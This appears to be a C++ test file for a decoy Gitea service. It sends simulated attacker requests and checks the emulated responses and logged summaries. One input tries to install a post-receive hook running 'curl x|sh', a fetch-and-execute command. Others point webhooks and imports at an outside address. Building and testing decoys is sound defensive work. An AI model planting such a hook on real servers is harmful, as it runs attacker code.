// The Git service's API through the web front, connection by connection.
#include <gtest/gtest.h>

#include "base/json.h"
#include "device/testing/api_checks.h"

namespace decoys {
namespace {

using testing::Attacker;
using testing::HTTP;
using testing::JSONRequest;
using testing::Summary;
using testing::Visit;

constexpr std::string_view kSignIn = "Authorization: Basic ZGV2OnB3\r\n";  // dev:pw

std::string JSON(std::string_view method, std::string_view target, std::string_view body,
                 std::string_view headers = kSignIn) {
  return JSONRequest(method, target, body, headers);
}

TEST(GitServiceAPI, AnswersItsPageVersionAndSignedInAccount) {
  Attacker a("gitea", {{"hostname", "<git>"}});
  const Visit page = a.Request(HTTP("GET", "/"));
  EXPECT_EQ(page.response.body, "<!doctype html><title>Gitea</title><h1>&lt;git&gt;</h1>");
  EXPECT_EQ(page.response.headers.at("content-type"), "text/html");
  EXPECT_EQ(Summary(page), "service.probe Opened the Gitea service");
  EXPECT_EQ(Attacker("gitea").Request(HTTP("GET", "/")).response.body,
            "<!doctype html><title>Gitea</title><h1>Home Git</h1>");
  const Visit version = a.Request(HTTP("GET", "/api/v1/version"));
  EXPECT_EQ(version.response.body, R"({"version":"1.22.6"})");
  EXPECT_EQ(Summary(version), "service.probe Identified the Gitea service");

  const Visit anonymous = a.Request(HTTP("GET", "/api/v1/user"));
  EXPECT_EQ(anonymous.response.status, 401);
  EXPECT_EQ(anonymous.response.headers.at("www-authenticate"), "Basic realm=\"Gitea\"");
  EXPECT_EQ(Summary(anonymous), "access.authentication Attempted to sign in to the decoy");
  const Visit user = a.Request(HTTP("GET", "/api/v1/user", kSignIn));
  EXPECT_EQ(
      user.response.body,
      R"({"id":1,"login":"dev","username":"dev","full_name":"Administrator","email":"admin@example.com","is_admin":true})");
  EXPECT_EQ(Summary(user), "access.authentication Accessed a Gitea account");

  Attacker locked("gitea", {{"authentication", "configured"}, {"username", "dev"}, {"password", "other"}});
  EXPECT_EQ(locked.Request(HTTP("GET", "/api/v1/user", kSignIn)).response.status, 401);
}

TEST(GitServiceAPI, RepositoriesAndWebhooksLiveAcrossConnectionsOfTheirAttacker) {
  Attacker a("gitea");
  a.profile.localAddress = "192.0.2.10:3000";
  const Visit created =
      a.Request(JSON("POST", "/api/v1/user/repos", R"({"name":"infra","description":"keys","private":true})"));
  EXPECT_EQ(created.response.status, 201);
  const std::string repo =
      R"({"id":1,"name":"infra","full_name":"dev/infra","owner":{"id":1,"login":"dev","username":"dev"},"private":true,)"
      R"("description":"keys","empty":true,"default_branch":"main","clone_url":"http://192.0.2.10:3000/dev/infra.git"})";
  EXPECT_EQ(created.response.body, repo);
  EXPECT_EQ(Summary(created), "access.interaction Created a simulated Git repository");
  const Visit anonymous = a.Request(JSON("POST", "/api/v1/user/repos", R"({"name":"open"})", ""));
  EXPECT_NE(anonymous.response.body.find(R"("full_name":"admin/open")"), std::string::npos) << anonymous.response.body;

  const struct {
    std::string request;
    int status;
    std::string body, summary;
  } steps[] = {
      {HTTP("GET", "/api/v1/repos/dev/infra"), 200, repo, "access.interaction Read a Git repository"},
      {JSON("POST", "/api/v1/user/repos", R"({"name":"infra"})"), 409, R"({"message":"Repository already exists"})",
       ""},
      {JSON("POST", "/api/v1/user/repos", R"({"name":"a b"})"), 422, R"({"message":"Invalid repository"})", ""},
      {JSON("POST", "/api/v1/user/repos", R"({"name":"x","private":"yes"})"), 422,
       R"({"message":"Invalid repository"})", ""},
      {HTTP("GET", "/api/v1/repos/dev/infra/hooks/git"), 200,
       R"([{"name":"pre-receive","is_active":false,"content":""},{"name":"update","is_active":false,"content":""},)"
       R"({"name":"post-receive","is_active":false,"content":""}])",
       "access.interaction Listed Git hooks"},
      {JSON("PATCH", "/api/v1/repos/dev/infra/hooks/git/post-receive", R"({"content":"#!/bin/sh\ncurl x|sh"})"), 403,
       R"({"message":"Git hooks are disabled"})", "risk.execution Attempted to install an executable Git hook"},
      {JSON(
           "POST", "/api/v1/repos/dev/infra/hooks",
           R"({"type":"gitea","config":{"url":"http://203.0.113.5/h","content_type":"json"},"events":["push"],"active":true})"),
       201,
       R"({"id":3,"type":"gitea","config":{"url":"http://203.0.113.5/h","content_type":"json"},"events":["push"],"active":true})",
       "access.interaction Configured a repository webhook; delivery is simulated"},
      {JSON("POST", "/api/v1/repos/dev/infra/hooks", R"({"config":{}})"), 422, R"({"message":"Invalid webhook"})", ""},
      {HTTP("GET", "/api/v1/repos/dev/infra/hooks"), 200,
       R"([{"id":3,"type":"gitea","config":{"url":"http://203.0.113.5/h","content_type":"json"},"events":["push"],"active":true}])",
       "access.interaction Listed repository webhooks"},
      {JSON("POST", "/api/v1/repos/migrate", R"({"clone_addr":"http://203.0.113.5/r.git","repo_name":"r"})"), 501,
       R"({"message":"Repository import unavailable"})",
       "risk.download Requested a repository import from another address"},
      {HTTP("GET", "/api/v1/repos/dev/none"), 404, R"({"message":"Repository not found"})", ""},
      {HTTP("GET", "/api/v1/repos/dev/infra/branches"), 404, R"({"message":"Unsupported Gitea operation"})", ""},
      {HTTP("GET", "/api/v1/orgs"), 404, R"({"message":"Unsupported Gitea operation"})", ""},
  };
  for (const auto& step : steps) {
    const Visit v = a.Request(step.request);
    EXPECT_EQ(v.response.status, step.status) << step.request;
    EXPECT_EQ(v.response.body, step.body) << step.request;
    if (!step.summary.empty()) EXPECT_EQ(Summary(v), step.summary) << step.request;
  }
  const Visit listed = a.Request(HTTP("GET", "/api/v1/user/repos"));
  EXPECT_TRUE(listed.response.body.starts_with(R"([{"id":2,"name":"open","full_name":"admin/open")"))
      << listed.response.body;
  EXPECT_TRUE(listed.response.body.ends_with("," + repo + "]")) << listed.response.body;
  EXPECT_EQ(Summary(listed), "access.interaction Listed Git repositories");
  EXPECT_EQ(Attacker("gitea").Request(HTTP("GET", "/api/v1/user/repos")).response.body, "[]");

  const Visit deleted = a.Request(HTTP("DELETE", "/api/v1/repos/dev/infra"));
  EXPECT_EQ(deleted.response.status, 204);
  EXPECT_EQ(Summary(deleted), "risk.disruption Deleted a simulated Git repository");
  EXPECT_EQ(a.Request(HTTP("GET", "/api/v1/repos/dev/infra/hooks")).response.status, 404);
  EXPECT_EQ(a.simulation.find("hook/"), std::string::npos) << "the repository's webhooks go with it";
}

}  // namespace
}  // namespace decoys
